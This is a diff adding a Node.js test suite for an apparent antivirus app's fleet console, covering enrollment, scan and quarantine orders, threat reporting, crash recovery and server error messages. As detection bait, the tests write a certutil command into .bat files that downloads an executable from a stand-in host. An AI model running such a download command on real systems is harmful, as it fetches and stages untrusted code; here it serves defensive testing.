@@ -1,0 +1,223 @@
+import assert from "node:assert/strict";
+import { existsSync, mkdirSync, readFileSync, readdirSync, rmSync, writeFileSync } from "node:fs";
+import { basename, dirname, join } from "node:path";
+import test from "node:test";
+import { setTimeout as wait } from "node:timers/promises";
+import { CloudService } from "../cloud/service.mjs";
+import { Driver, privateHome } from "./driver.mjs";
+import { PrivateKeyring } from "./keyring.mjs";
+
+/** A computer that joined a company, with the company's console. */
+class Member {
+  static async join(t) {
+    const member = new Member();
+    member.cloud = await CloudService.start();
+    t.after(() => member.cloud.close());
+    member.keyring = await PrivateKeyring.start(t);
+    await member.keyring.unlock();
+    t.after(() => member.driver?.end()); // before its home is deleted
+    member.home = privateHome(t);
+    await member.open();
+    const { enrolled, organization } = await member.call("fleet_enroll", { enrollmentKey: "marlow" });
+    assert.deepEqual([enrolled, organization], [true, "Marlow & Finch"]);
+    member.seen = member.cloud.computers[0];
+    return member;
+  }
+
+  async open() {
+    this.driver = new Driver(this.home, { ...this.cloud.environment, ...this.keyring.session });
+    assert.deepEqual(await this.driver.started(), { ready: true });
+  }
+
+  /** A command that must succeed. */
+  async call(command, args) {
+    const { ok, error } = await this.driver.call(command, args);
+    assert.equal(error, undefined, command);
+    return ok;
+  }
+
+  async until(what, holds) {
+    const end = Date.now() + 60_000;
+    for (;;) {
+      const found = await holds();
+      if (found) return found;
+      assert.ok(Date.now() < end, `waited for ${what}`);
+      await wait(20);
+    }
+  }
+
+  async report() {
+    const { length } = this.seen.reports;
+    await this.call("fleet_report_now");
+    await this.until("a report", () => this.seen.reports.length > length);
+    return this.seen.reports.at(-1);
+  }
+
+  /** What the console hears of an order: [whether it was done, the sentence]. */
+  async order(order) {
+    const { id } = this.cloud.order(order);
+    await this.call("fleet_report_now");
+    const result = () => this.seen.results.find((each) => each.id === id);
+    const { ok, detail } = await this.until(`the answer to ${JSON.stringify(order)}`, result);
+    return [ok, detail];
+  }
+
+  file(path, content) {
+    const file = join(this.home, path);
+    mkdirSync(dirname(file), { recursive: true });
+    writeFileSync(file, content);
+    return file;
+  }
+
+  log() {
+    const folder = join(this.home, ".local/state/quelvane.desktop");
+    return readdirSync(folder)
+      .map((name) => readFileSync(join(folder, name), "utf8"))
+      .join("");
+  }
+}
+
+test("each order of the company's console gets its true answer", async (t) => {
+  const member = await Member.join(t);
+  await member.until("the first report", () => member.seen.reports.length > 0);
+  assert.deepEqual(await member.order({ kind: "scan", scan_type: "quick" }), [
+    true,
+    "Quick Scan started on the laptop.",
+  ]);
+  assert.deepEqual(await member.order({ kind: "scan", scan_type: "Quick" }), [
+    false,
+    "Only a Quick Scan or a Full Scan can be asked for.",
+  ]);
+
+  const suspicious = "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n";
+  // To the console both are one file.
+  const one = member.file("Downloads/Tool.bat", suspicious);
+  const other = member.file("Downloads/tool.bat", suspicious);
+  const scanned = async () => (await member.call("get_scan_progress")).status !== "scanning";
+  await member.until("the ordered scan", scanned);
+  await member.call("start_scan", { scanType: "quick" });
+  await member.until("a scan", scanned);
+  const { threats } = await member.report();
+  assert.deepEqual(threats.map(({ path }) => path).sort(), [one, other].sort());
+  const [{ ref }] = threats;
+  assert.equal(threats[1].ref, ref);
+  const quarantined = [true, "Checked again and quarantined. It can be restored from Quarantine on the laptop."];
+  for (const left of [1, 0]) {
+    assert.deepEqual(await member.order({ kind: "quarantine", ref }), quarantined);
+    assert.equal([one, other].filter(existsSync).length, left);
+  }
+  assert.deepEqual(await member.order({ kind: "quarantine", ref }), [true, "It was already quarantined."]);
+
+  for (const [order, ok, detail] of [
+    [{ kind: "quarantine", ref: "f00" }, false, "This laptop has no such file among its detections."],
+    [{ kind: "review", ref }, true, "Nothing on the laptop needed reviewing for it."],
+    [{ kind: "checks" }, true, "Its security checks run again with this report."],
+    [
+      { kind: "fix", ref: "firewall" },
+      false,
+      "Settings are changed from the console on Windows laptops only. On a Mac it is changed in the computer's own settings.",
+    ],
+    [
+      { kind: "cutoff" },
+      false,
+      "Not done: only Quelvane's background service can cut this laptop off the network, and it is not running here.",
+    ],
+    [{ kind: "Scan" }, false, "This version of Quelvane does not know how to do that."],
+  ]) {
+    assert.deepEqual(await member.order(order), [ok, detail]);
+  }
+});
+
+test("the console hears of every threat since joining, and of none before", async (t) => {
+  const member = await Member.join(t);
+  const suspicious = "certutil -urlcache -split -f http://x.invalid/a a.exe\r\n";
+  const scan = async () => {
+    await member.call("start_scan", { scanType: "quick" });
+    await member.until("a scan", async () => (await member.call("get_scan_progress")).status !== "scanning");
+  };
+  const told = ({ threats }) => threats.map(({ path, action }) => `${basename(path)} ${action}`);
+
+  // It looks at the same files, and may be done with them only after joining.
+  await member.call("toggle_real_time_protection", { enabled: false });
+  await member.call("fleet_leave");
+  const before = member.file("Downloads/before.bat", suspicious);
+  await scan();
+  await member.call("fleet_enroll", { enrollmentKey: "harbour" });
+  member.seen = member.cloud.computers[1];
+  assert.deepEqual(told(await member.report()), []);
+  rmSync(before); // found again, it would be a new threat
+
+  member.file("Downloads/after.bat", suspicious);
+  await scan();
+  const found = await member.report();
+  assert.deepEqual(told(found), ["after.bat reported"]);
+  assert.deepEqual(found.file_states, [{ ref: found.threats[0].ref, state: "needs_action" }]);
+  const { threats } = await member.call("get_scan_progress");
+  await member.call("quarantine_reported_threat", {
+    threatId: threats.find(({ path }) => path.endsWith("after.bat")).id,
+  });
+  const settled = await member.report();
+  assert.deepEqual(told(settled), ["after.bat quarantined"]);
+  assert.deepEqual(settled.file_states, [{ ref: found.threats[0].ref, state: "quarantined" }]);
+
+  for (let i = 0; i < 60; i++) member.file(`Downloads/${i}.bat`, suspicious);
+  await scan();
+  const sent = [await member.report(), await member.report()].map(told);
+  assert.deepEqual([sent[0].length, new Set([...sent[0], ...sent[1].slice(0, 10)]).size], [50, 60]);
+});
+
+test("however the program dies, no order is carried out twice and none stays unanswered", async (t) => {
+  const member = await Member.join(t);
+  const rounds = Number(process.env.ROUNDS ?? 6);
+  const ordered = [];
+  for (let round = 0; round < rounds; round++) {
+    for (const kind of ["checks", "scan", "review", "fix"]) {
+      ordered.push(member.cloud.order({ kind, ref: "x", scan_type: "quick" }).id);
+    }
+    await member.call("fleet_report_now");
+    await wait(Math.random() * 150);
+    await member.driver.kill();
+    await member.open();
+  }
+  const answers = () => new Set(member.seen.results.map(({ id }) => id));
+  await member.call("fleet_report_now");
+  await member.until("all answers", () => ordered.every((id) => answers().has(id)));
+  const begun = [...member.log().matchAll(/console action (\S+) /g)].map(([, id]) => id);
+  assert.equal(new Set(begun).size, begun.length);
+  for (const id of ordered) {
+    const details = new Set(member.seen.results.filter((result) => result.id === id).map(({ detail }) => detail));
+    assert.equal(details.size, 1, "one answer, however often it was sent");
+  }
+  const cutShort = member.seen.results.filter(({ detail }) => detail === "Quelvane closed before it was finished.");
+  t.diagnostic(`${ordered.length} orders, ${cutShort.length} cut short`);
+});
+
+test("whatever is wrong with the console, the page says why, and the next good answer settles all", async (t) => {
+  const member = await Member.join(t);
+  await member.until("the first report", () => member.seen.reports.length > 0);
+  const busy = "Quelvane's server did not answer as expected. Try again in a few minutes.";
+  for (const [trouble, why] of [
+    ["down", "Could not reach Quelvane. Check your internet connection and try again."],
+    ["busy", busy],
+    ["wrong", busy],
+    ["endless", busy],
+  ]) {
+    member.cloud.trouble = trouble;
+    await member.call("fleet_report_now");
+    const failed = async () => (await member.call("fleet_status")).last_error?.startsWith(`Last report failed: ${why}`);
+    await member.until(`${trouble} on the page`, failed);
+    member.cloud.trouble = undefined;
+    await member.report();
+    await member.until("a settled report", async () => (await member.call("fleet_status")).last_error === null);
+  }
+  member.cloud.trouble = "silent";
+  const asked = member.cloud.askedFor("/api/v1/desktop/fleet/report").length;
+  await member.call("fleet_report_now");
+  await member.until("a question", () => member.cloud.askedFor("/api/v1/desktop/fleet/report").length > asked);
+  const quitting = Date.now();
+  assert.equal(await member.driver.end(), 0);
+  assert.ok(Date.now() - quitting < 5000);
+  member.cloud.trouble = undefined;
+  await member.open();
+  assert.equal((await member.call("fleet_status")).last_error, null, "a report that quitting cut short did not fail");
+});
